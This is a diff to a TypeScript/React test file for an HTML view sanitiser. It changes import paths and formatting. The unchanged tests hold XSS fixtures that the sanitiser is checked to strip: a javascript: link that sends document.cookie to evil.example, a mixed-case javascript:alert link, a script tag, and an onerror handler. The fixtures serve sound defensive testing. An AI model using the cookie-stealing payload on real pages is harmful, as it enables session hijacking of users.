@@ -1,6 +1,7 @@
 import { act, type ReactNode } from 'react';
-import { htmlView } from '../html_view';
-import { setLogSink } from '../log';
+
+import { htmlView } from '@/platform/html_view';
+import { setLogSink } from '@/platform/log';
 
 // Rendered with react-dom into jsdom, so the attributes checked are the ones the browser gets.
 type Root = { render(node: ReactNode): void; unmount(): void };
@@ -47,7 +48,12 @@ it('neutralises a javascript: link before rendering and logs only its scheme', a
     '<p><a href="javascript:fetch(`https://evil.example/?c=`+document.cookie)">tıkla</a> <a href=" JaVaScRiPt:alert(1)">iki</a> <a href="/m/2">üç</a></p>',
   );
   expect(iframe.getAttribute('srcdoc')).not.toMatch(/javascript:/i);
-  const links = Array.from(doc.querySelectorAll('a')).map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]);
+  const links = Array.from(doc.querySelectorAll('a')).map((a) => [
+    a.textContent,
+    a.getAttribute('href'),
+    a.getAttribute('target'),
+    a.getAttribute('rel'),
+  ]);
   expect(links).toEqual([
     ['tıkla', null, null, null],
     ['iki', null, null, null],
@@ -57,7 +63,7 @@ it('neutralises a javascript: link before rendering and logs only its scheme', a
   expect(lines).toEqual(['refused link: javascript', 'refused link: javascript']);
 });
 
-it('drops the record\'s scripts and handlers from the frame as well', async () => {
+it("drops the record's scripts and handlers from the frame as well", async () => {
   const { doc } = await frame('<p>a</p><script>parent.postMessage(1,"*")</script><img src="x.png" onerror="alert(1)">');
   expect(doc.querySelectorAll('script')).toHaveLength(0);
   expect(doc.querySelector('img')?.hasAttribute('onerror')).toBe(false);
